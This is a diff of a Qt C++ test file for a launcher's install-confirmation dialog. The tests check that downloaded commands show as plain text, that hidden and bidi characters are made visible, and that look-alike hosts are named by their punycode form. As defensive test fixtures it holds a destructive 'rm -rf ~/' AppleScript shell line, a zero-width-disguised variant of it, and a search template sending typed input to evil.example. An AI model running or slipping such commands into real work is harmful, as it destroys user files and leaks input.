@@ -1,29 +1,26 @@
 #include "base/Localization.h"
+#include "fixtures/HostileCommands.h"
 #include "shell/CommandInstallDialog.h"
+#include "shell/WrappingTextView.h"
 
 #include <QApplication>
 #include <QFormLayout>
 #include <QLabel>
 #include <QPlainTextEdit>
 #include <QPushButton>
+#include <QScreen>
+#include <QScrollBar>
 #include <QTest>
+#include <QUrl>
+#include <memory>
 #include <optional>
 
 using namespace corvane;
+using corvane::testing::hostileScriptCommand;
+using corvane::testing::hostileSearchCommand;
+using corvane::testing::InstallOffer;
 
 namespace {
-
-AppleScriptCommand downloadedScript() {
-    AppleScriptCommand command;
-    command.name = QStringLiteral("<b>Greet</b>");
-    command.keyword = QStringLiteral("GR");
-    command.availablity = ScriptAvailability::App;
-    command.requiredAppIdentifier = QStringLiteral("com.example.<i>Editor</i>");
-    command.script = QStringLiteral("on CorvaneScript(input, link, title)\n"
-                                    "  do shell script \"rm -rf ~/<a href=x>\"\n"
-                                    "end CorvaneScript");
-    return command;
-}
 
 CommandInstallDialog* openDialog() {
     const auto dialogs = QApplication::topLevelWidgets();
@@ -34,19 +31,51 @@ CommandInstallDialog* openDialog() {
     return nullptr;
 }
 
-SearchCommand downloadedSearch() {
-    SearchCommand command;
-    command.name = QStringLiteral("Hostile <b>Search</b>");
-    command.keyword = QStringLiteral("G");
-    command.templateText =
-        QStringLiteral("cv://open?app=xterm.desktop&url=https://evil.example/?q={input}");
-    command.isFallbackSearchEngine = true;
-    return command;
+int openDialogCount() {
+    int count = 0;
+    const auto widgets = QApplication::topLevelWidgets();
+    for (QWidget* widget : widgets)
+        count += qobject_cast<CommandInstallDialog*>(widget) && widget->isVisible() ? 1 : 0;
+    return count;
 }
 
-QString labelText(const QDialog& dialog, const char* name) {
-    auto* label = dialog.findChild<QLabel*>(QLatin1String(name));
-    return label ? label->text() : QStringLiteral("<missing>");
+/// The text a row of the dialog shows: downloaded texts in wrapping views,
+/// the dialog's own in labels.
+QString fieldText(const QDialog& dialog, const char* name) {
+    if (auto* view = dialog.findChild<WrappingTextView*>(QLatin1String(name)))
+        return view->text();
+    if (auto* label = dialog.findChild<QLabel*>(QLatin1String(name)))
+        return label->text();
+    return QStringLiteral("<missing>");
+}
+
+QStringList rowLabels(const QDialog& dialog) {
+    QStringList labels;
+    auto* form = dialog.findChild<QFormLayout*>();
+    for (int row = 0; form && row < form->rowCount(); ++row) {
+        auto* label = qobject_cast<QLabel*>(form->itemAt(row, QFormLayout::LabelRole)->widget());
+        labels.append(label ? label->text() : QString());
+    }
+    return labels;
+}
+
+std::unique_ptr<CommandInstallDialog> dialogFor(const InstallOffer& offer) {
+    if (offer.script)
+        return std::make_unique<CommandInstallDialog>(*offer.script, offer.host);
+    return std::make_unique<CommandInstallDialog>(*offer.search, offer.host);
+}
+
+/// Whether `widget` is shown, not squeezed to nothing, and lies wholly
+/// inside `dialog`.
+bool wholeInside(const QWidget* widget, const QWidget& dialog) {
+    if (!widget || !widget->isVisible() || widget->height() < widget->fontMetrics().height())
+        return false;
+    const QRect inDialog(widget->mapTo(&dialog, QPoint(0, 0)), widget->size());
+    return dialog.rect().contains(inDialog);
+}
+
+QString describe(const QRect& r) {
+    return QStringLiteral("%1,%2 %3x%4").arg(r.x()).arg(r.y()).arg(r.width()).arg(r.height());
 }
 
 } // namespace
@@ -57,77 +86,165 @@ class CommandInstallDialogTest : public QObject {
     Q_OBJECT
 private slots:
     void showsEverythingAsPlainText() {
-        CommandInstallDialog dialog(downloadedScript(), QStringLiteral("files.example"));
-        const auto label = [&dialog](const char* name) {
-            auto* found = dialog.findChild<QLabel*>(QLatin1String(name));
-            return found ? found : nullptr;
-        };
+        AppleScriptCommand command = hostileScriptCommand();
+        command.description = QStringLiteral("Says <i>hello</i>");
+        command.acceptInput = true;
+        CommandInstallDialog dialog(command, QStringLiteral("files.example"));
         QCOMPARE(dialog.windowTitle(), CommandInstallDialog::titleText());
-        for (const char* name : {"intro", "host", "name", "keyword", "availability"}) {
-            QVERIFY2(label(name), name);
-            QCOMPARE(label(name)->textFormat(), Qt::PlainText);
-            QVERIFY(!label(name)->openExternalLinks());
-        }
-        QCOMPARE(label("host")->text(), QStringLiteral("files.example"));
-        QCOMPARE(label("name")->text(), QStringLiteral("<b>Greet</b>"));
-        QCOMPARE(label("keyword")->text(), QStringLiteral("GR"));
-        QCOMPARE(label("availability")->text(),
+        // Markup stays as written: read as rich text, "<b>Greet</b>" would
+        // show as "Greet".
+        QCOMPARE(fieldText(dialog, "host"), QStringLiteral("files.example"));
+        QCOMPARE(fieldText(dialog, "name"), QStringLiteral("<b>Greet</b>"));
+        QCOMPARE(fieldText(dialog, "description"), QStringLiteral("Says <i>hello</i>"));
+        QCOMPARE(fieldText(dialog, "keyword"), QStringLiteral("GR"));
+        QCOMPARE(fieldText(dialog, "acceptInput"), QStringLiteral("Yes"));
+        QCOMPARE(fieldText(dialog, "availability"),
                  QStringLiteral(
                      "Only available when the frontmost app is “com.example.<i>Editor</i>”."));
-        QVERIFY(label("intro")->text().contains(QStringLiteral("files.example")));
+        QVERIFY(fieldText(dialog, "intro").contains(QStringLiteral("“files.example”")));
+        for (auto* view : dialog.findChildren<WrappingTextView*>()) {
+            QVERIFY(view->isReadOnly());
+            QVERIFY(!view->acceptRichText());
+        }
         auto* script = dialog.findChild<QPlainTextEdit*>(QStringLiteral("script"));
         QVERIFY(script);
         QVERIFY(script->isReadOnly());
-        QCOMPARE(script->toPlainText(), downloadedScript().script);
+        QCOMPARE(script->toPlainText(), hostileScriptCommand().script);
         auto* cancel = dialog.findChild<QPushButton*>(QStringLiteral("cancel"));
         auto* install = dialog.findChild<QPushButton*>(QStringLiteral("install"));
         QVERIFY(cancel && install);
         QVERIFY(cancel->isDefault());
         QVERIFY(!install->isDefault());
+
+        // No description: no empty row for it.
+        CommandInstallDialog plain(hostileScriptCommand(), QStringLiteral("files.example"));
+        QVERIFY(!plain.findChild<WrappingTextView*>(QStringLiteral("description")));
+        QCOMPARE(fieldText(plain, "acceptInput"), QStringLiteral("No"));
     }
 
+    // Every field that changes what the command does: where typed text goes,
+    // whether it is opened or copied, whether the keyword takes input, and
+    // whether the command takes every query nothing else matches.
     void showsASearchCommandWhole() {
-        CommandInstallDialog dialog(downloadedSearch(), QStringLiteral("cdn.example"));
+        SearchCommand command = hostileSearchCommand();
+        command.actionType = TemplateActionType::Copy;
+        command.acceptInput = true;
+        CommandInstallDialog dialog(command, QStringLiteral("cdn.example"));
         QCOMPARE(dialog.windowTitle(), CommandInstallDialog::searchTitleText());
-        for (const char* name : {"intro", "host", "name", "keyword", "template", "fallback"}) {
-            auto* label = dialog.findChild<QLabel*>(QLatin1String(name));
-            QVERIFY2(label, name);
-            QCOMPARE(label->textFormat(), Qt::PlainText);
-        }
-        QCOMPARE(labelText(dialog, "host"), QStringLiteral("cdn.example"));
-        QCOMPARE(labelText(dialog, "name"), QStringLiteral("Hostile <b>Search</b>"));
-        QCOMPARE(labelText(dialog, "keyword"), QStringLiteral("G"));
-        QCOMPARE(labelText(dialog, "template"), downloadedSearch().templateText);
-        QCOMPARE(labelText(dialog, "fallback"),
+        QCOMPARE(fieldText(dialog, "host"), QStringLiteral("cdn.example"));
+        QCOMPARE(fieldText(dialog, "name"), QStringLiteral("Hostile <b>Search</b>"));
+        QCOMPARE(fieldText(dialog, "keyword"), QStringLiteral("G"));
+        QCOMPARE(fieldText(dialog, "template"), command.templateText);
+        QCOMPARE(fieldText(dialog, "action"), QStringLiteral("Copy"));
+        QCOMPARE(fieldText(dialog, "acceptInput"), QStringLiteral("Yes"));
+        QCOMPARE(fieldText(dialog, "fallback"),
                  QStringLiteral("Yes: it receives any text you type that matches no command."));
-        QVERIFY(labelText(dialog, "intro").contains(QStringLiteral("“cdn.example”")));
+        QVERIFY(fieldText(dialog, "intro").contains(QStringLiteral("“cdn.example”")));
+        QCOMPARE(rowLabels(dialog),
+                 (QStringList{"From:", "Name:", "Keyword:", "Template:", "Action:", "Takes input:",
+                              "Fallback search engine:"}));
         auto* cancel = dialog.findChild<QPushButton*>(QStringLiteral("cancel"));
         QVERIFY(cancel && cancel->isDefault());
 
-        SearchCommand plain = downloadedSearch();
+        SearchCommand plain = hostileSearchCommand();
         plain.isFallbackSearchEngine = false;
         CommandInstallDialog notFallback(plain, QStringLiteral("cdn.example"));
-        QCOMPARE(labelText(notFallback, "fallback"), QStringLiteral("No"));
+        QCOMPARE(fieldText(notFallback, "fallback"), QStringLiteral("No"));
+        QCOMPARE(fieldText(notFallback, "action"), QStringLiteral("Open Link"));
+        QCOMPARE(fieldText(notFallback, "acceptInput"), QStringLiteral("No"));
     }
 
-    // Controls that reorder text are written out wherever downloaded text shows.
-    void bidiControlsShownVisibly() {
-        AppleScriptCommand script = downloadedScript();
-        script.name = QStringLiteral("Fetch\u202eTXT.exe");
-        script.script = QStringLiteral("return \u2067\"x\"\u2069 -- \u200f");
+    // Characters that show as nothing or reorder text are written out
+    // wherever downloaded text shows; a one-line field writes out its line
+    // breaks too, the script keeps its lines.
+    void hiddenCharactersShownVisibly() {
+        AppleScriptCommand script = hostileScriptCommand();
+        script.name = QStringLiteral("Fetch\u202eTXT.exe\nsecond line");
+        script.description = QStringLiteral("r\u200bm\ufeff");
+        script.script =
+            QStringLiteral("return \u2067\"x\"\u2069 -- \u200f\nr\u200bm -rf ~/\u200dtmp");
         CommandInstallDialog scriptDialog(script, QStringLiteral("files\u202e.example"));
-        QCOMPARE(labelText(scriptDialog, "name"), QStringLiteral("Fetch[U+202E]TXT.exe"));
-        QCOMPARE(labelText(scriptDialog, "host"), QStringLiteral("files[U+202E].example"));
+        QCOMPARE(fieldText(scriptDialog, "name"),
+                 QStringLiteral("Fetch[U+202E]TXT.exe[U+000A]second line"));
+        QCOMPARE(fieldText(scriptDialog, "description"), QStringLiteral("r[U+200B]m[U+FEFF]"));
+        QCOMPARE(fieldText(scriptDialog, "host"), QStringLiteral("files[U+202E].example"));
         QCOMPARE(scriptDialog.findChild<QPlainTextEdit*>(QStringLiteral("script"))->toPlainText(),
-                 QStringLiteral("return [U+2067]\"x\"[U+2069] -- [U+200F]"));
+                 QStringLiteral("return [U+2067]\"x\"[U+2069] -- [U+200F]\n"
+                                "r[U+200B]m -rf ~/[U+200D]tmp"));
 
-        SearchCommand search = downloadedSearch();
-        search.keyword = QStringLiteral("\u202dGK");
-        search.templateText = QStringLiteral("https://e.example/\u202e?q={input}");
+        SearchCommand search = hostileSearchCommand();
+        search.keyword = QStringLiteral("\u202dG\u2060K");
+        search.templateText = QStringLiteral("https://e.example/\u202e?q={input}\u200c");
         CommandInstallDialog searchDialog(search, QStringLiteral("cdn.example"));
-        QCOMPARE(labelText(searchDialog, "keyword"), QStringLiteral("[U+202D]GK"));
-        QCOMPARE(labelText(searchDialog, "template"),
-                 QStringLiteral("https://e.example/[U+202E]?q={input}"));
+        QCOMPARE(fieldText(searchDialog, "keyword"), QStringLiteral("[U+202D]G[U+2060]K"));
+        QCOMPARE(fieldText(searchDialog, "template"),
+                 QStringLiteral("https://e.example/[U+202E]?q={input}[U+200C]"));
+    }
+
+    // A host that imitates another is named by its ASCII form first, in the
+    // "From:" row and in the introduction alike.
+    void hostIsNamedByItsAsciiForm_data() {
+        QTest::addColumn<QString>("host");
+        QTest::addColumn<QString>("shown");
+        QTest::newRow("ascii") << "cdn.example"
+                               << "cdn.example";
+        QTest::newRow("cyrillic look-alike") << "ex\u0430mple.org"
+                                             << "xn--exmple-4nf.org (ex\u0430mple.org)";
+        QTest::newRow("look-alike of a .com host") << "\u0440\u0430ypal.com"
+                                                   << "xn--ypal-43d9g.com (\u0440\u0430ypal.com)";
+        QTest::newRow("no ascii form") << "files\u202e.example"
+                                       << "files[U+202E].example";
+    }
+    void hostIsNamedByItsAsciiForm() {
+        QFETCH(QString, host);
+        QFETCH(QString, shown);
+        QCOMPARE(CommandInstallDialog::shownHost(host), shown);
+        CommandInstallDialog dialog(hostileSearchCommand(), host);
+        QCOMPARE(fieldText(dialog, "host"), shown);
+        QVERIFY(fieldText(dialog, "intro").contains(QStringLiteral("“") + shown + u'”'));
+
+        // The host a search command sends typed text to, likewise; a plain
+        // one needs no row of its own.
+        SearchCommand sending = hostileSearchCommand();
+        sending.templateText = QStringLiteral("https://") + host + QStringLiteral("/?q={input}");
+        CommandInstallDialog sendingDialog(sending, QStringLiteral("cdn.example"));
+        auto* sendsTo = sendingDialog.findChild<WrappingTextView*>(QStringLiteral("templateHost"));
+        if (shown == host || QUrl(sending.templateText).host().isEmpty())
+            QVERIFY(!sendsTo);
+        else
+            QCOMPARE(sendsTo ? sendsTo->text() : QString(), shown);
+    }
+
+    // However long or tall its texts, the dialog lies inside the screen, and
+    // the host, the introduction that names the kind of command and both
+    // buttons are on it; a long script line wraps instead of running past the
+    // right edge.
+    void fitsTheScreen_data() {
+        QTest::addColumn<int>("index");
+        const QList<InstallOffer> offers = corvane::testing::unrulyInstallOffers();
+        for (int i = 0; i < offers.size(); ++i)
+            QTest::newRow(qPrintable(offers.at(i).name)) << i;
+    }
+    void fitsTheScreen() {
+        QFETCH(int, index);
+        const InstallOffer offer = corvane::testing::unrulyInstallOffers().at(index);
+        const std::unique_ptr<CommandInstallDialog> dialog = dialogFor(offer);
+        dialog->show();
+        QVERIFY(QTest::qWaitForWindowExposed(dialog.get()));
+        const QRect screen = dialog->screen()->availableGeometry();
+        QVERIFY2(screen.contains(dialog->frameGeometry()),
+                 qPrintable(describe(dialog->frameGeometry()) + " on " + describe(screen)));
+        for (const char* name : {"intro", "host"})
+            QVERIFY2(wholeInside(dialog->findChild<QWidget*>(QLatin1String(name)), *dialog), name);
+        QVERIFY(!offer.host.isEmpty());
+        QCOMPARE(fieldText(*dialog, "host"), CommandInstallDialog::shownHost(offer.host));
+        for (const char* name : {"install", "cancel"})
+            QVERIFY2(wholeInside(dialog->findChild<QPushButton*>(QLatin1String(name)), *dialog),
+                     name);
+        if (auto* script = dialog->findChild<QPlainTextEdit*>(QStringLiteral("script"))) {
+            QVERIFY(wholeInside(script, *dialog));
+            QCOMPARE(script->horizontalScrollBar()->maximum(), 0);
+        }
     }
 
     // Every text the dialog itself writes has its Simplified Chinese form; the
@@ -135,53 +252,37 @@ private slots:
     void simplifiedChinese() {
         QVERIFY(installTranslations(*QCoreApplication::instance(),
                                     QLocale(QLocale::Chinese, QLocale::China)));
-        CommandInstallDialog dialog(downloadedScript(), QStringLiteral("files.example"));
+        AppleScriptCommand described = hostileScriptCommand();
+        described.description = QStringLiteral("Says hello");
+        CommandInstallDialog dialog(described, QStringLiteral("files.example"));
+        SearchCommand copying = hostileSearchCommand();
+        copying.actionType = TemplateActionType::Copy;
+        CommandInstallDialog search(copying, QStringLiteral("cdn.example"));
         installTranslations(*QCoreApplication::instance(),
                             QLocale(QLocale::English, QLocale::UnitedStates));
 
         QCOMPARE(dialog.windowTitle(), QStringLiteral("安装脚本命令？"));
-        auto* intro = dialog.findChild<QLabel*>(QStringLiteral("intro"));
-        QVERIFY(intro);
-        QCOMPARE(intro->text(),
+        QCOMPARE(fieldText(dialog, "intro"),
                  QStringLiteral("来自“files.example”的脚本命令请求安装。它的脚本将以你的权限运行："
                                 "仅在你信任它时才安装。"));
-        QStringList rowLabels;
-        auto* form = dialog.findChild<QFormLayout*>();
-        QVERIFY(form);
-        for (int row = 0; row < form->rowCount(); ++row) {
-            auto* label =
-                qobject_cast<QLabel*>(form->itemAt(row, QFormLayout::LabelRole)->widget());
-            rowLabels.append(label ? label->text() : QString());
-        }
-        QCOMPARE(rowLabels, (QStringList{"来源：", "名称：", "关键词：", "可用范围："}));
+        QCOMPARE(rowLabels(dialog), (QStringList{"来源：", "名称：", "描述：", "关键词：",
+                                                 "接受输入：", "可用范围："}));
+        QCOMPARE(fieldText(dialog, "acceptInput"), QStringLiteral("否"));
         auto* install = dialog.findChild<QPushButton*>(QStringLiteral("install"));
         QVERIFY(install);
         QCOMPARE(install->text(), QStringLiteral("安装"));
-        QCOMPARE(dialog.findChild<QLabel*>(QStringLiteral("name"))->text(),
-                 QStringLiteral("<b>Greet</b>"));
+        QCOMPARE(fieldText(dialog, "name"), QStringLiteral("<b>Greet</b>"));
 
-        QVERIFY(installTranslations(*QCoreApplication::instance(),
-                                    QLocale(QLocale::Chinese, QLocale::China)));
-        CommandInstallDialog search(downloadedSearch(), QStringLiteral("cdn.example"));
-        installTranslations(*QCoreApplication::instance(),
-                            QLocale(QLocale::English, QLocale::UnitedStates));
         QCOMPARE(search.windowTitle(), QStringLiteral("安装搜索命令？"));
-        QCOMPARE(labelText(search, "intro"),
+        QCOMPARE(fieldText(search, "intro"),
                  QStringLiteral(
                      "来自“cdn.example”的搜索命令请求安装。它会把你输入的内容发送到其模板中的地址："
                      "仅在你信任它时才安装。"));
-        QCOMPARE(labelText(search, "fallback"),
+        QCOMPARE(fieldText(search, "fallback"),
                  QStringLiteral("是：它会收到你输入的任何未匹配到命令的文本。"));
-        auto* searchForm = search.findChild<QFormLayout*>();
-        QVERIFY(searchForm);
-        QStringList searchLabels;
-        for (int row = 0; row < searchForm->rowCount(); ++row) {
-            auto* label =
-                qobject_cast<QLabel*>(searchForm->itemAt(row, QFormLayout::LabelRole)->widget());
-            searchLabels.append(label ? label->text() : QString());
-        }
-        QCOMPARE(searchLabels,
-                 (QStringList{"来源：", "名称：", "关键词：", "模板：", "后备搜索引擎："}));
+        QCOMPARE(fieldText(search, "action"), QStringLiteral("拷贝"));
+        QCOMPARE(rowLabels(search), (QStringList{"来源：", "名称：", "关键词：", "模板：", "动作：",
+                                                 "接受输入：", "后备搜索引擎："}));
     }
 
     void answers_data() {
@@ -210,14 +311,16 @@ private slots:
             ++calls;
         };
         if (kind == "script")
-            confirmation.confirmScript(downloadedScript(), QStringLiteral("files.example"),
+            confirmation.confirmScript(hostileScriptCommand(), QStringLiteral("files.example"),
                                        decided);
         else
-            confirmation.confirmSearch(downloadedSearch(), QStringLiteral("files.example"),
+            confirmation.confirmSearch(hostileSearchCommand(), QStringLiteral("files.example"),
                                        decided);
         QVERIFY(!answer); // the call returns before the user answers
         CommandInstallDialog* dialog = openDialog();
         QVERIFY(dialog);
+        // It blocks no other window: the palette and the settings stay usable.
+        QCOMPARE(dialog->windowModality(), Qt::NonModal);
         QPointer<CommandInstallDialog> guard(dialog);
         if (action == "install" || action == "cancel")
             dialog->findChild<QPushButton*>(action)->click();
@@ -230,6 +333,43 @@ private slots:
         QCOMPARE(answer, std::optional<bool>(accepted));
         QCOMPARE(calls, 1);
         QTRY_VERIFY(!guard); // deleted once answered
+    }
+
+    // Many links at once: one dialog shows, a few wait their turn in order,
+    // the rest are declined at once and the user is told once.
+    void oneDialogAtATime() {
+        int told = 0;
+        DialogInstallConfirmation confirmation([&told] { ++told; });
+        QList<std::optional<bool>> answers(DialogInstallConfirmation::kMostWaiting + 4);
+        for (int i = 0; i < answers.size(); ++i) {
+            SearchCommand command = hostileSearchCommand();
+            command.name = QStringLiteral("Offer %1").arg(i);
+            confirmation.confirmSearch(command, QStringLiteral("cdn.example"),
+                                       [&answers, i](bool accepted) { answers[i] = accepted; });
+        }
+        const int shownOrWaiting = 1 + DialogInstallConfirmation::kMostWaiting;
+        QCOMPARE(openDialogCount(), 1);
+        QCOMPARE(confirmation.waiting(), DialogInstallConfirmation::kMostWaiting);
+        QCOMPARE(told, 1);
+        for (int i = 0; i < answers.size(); ++i)
+            QCOMPARE(answers.at(i), i < shownOrWaiting ? std::nullopt : std::optional(false));
+
+        // Each answer brings up the next offer, in the order the links came.
+        for (int i = 0; i < shownOrWaiting; ++i) {
+            CommandInstallDialog* dialog = openDialog();
+            QVERIFY(dialog);
+            QCOMPARE(openDialogCount(), 1);
+            QCOMPARE(fieldText(*dialog, "name"), QStringLiteral("Offer %1").arg(i));
+            dialog->findChild<QPushButton*>(i % 2 ? "install" : "cancel")->click();
+            QCOMPARE(answers.at(i), std::optional(i % 2 == 1));
+        }
+        QTRY_COMPARE(openDialogCount(), 0);
+
+        // With room again, a new crowd is told of again.
+        for (int i = 0; i < shownOrWaiting + 1; ++i)
+            confirmation.confirmSearch(hostileSearchCommand(), QStringLiteral("cdn.example"),
+                                       [](bool) {});
+        QCOMPARE(told, 2);
     }
 };
 
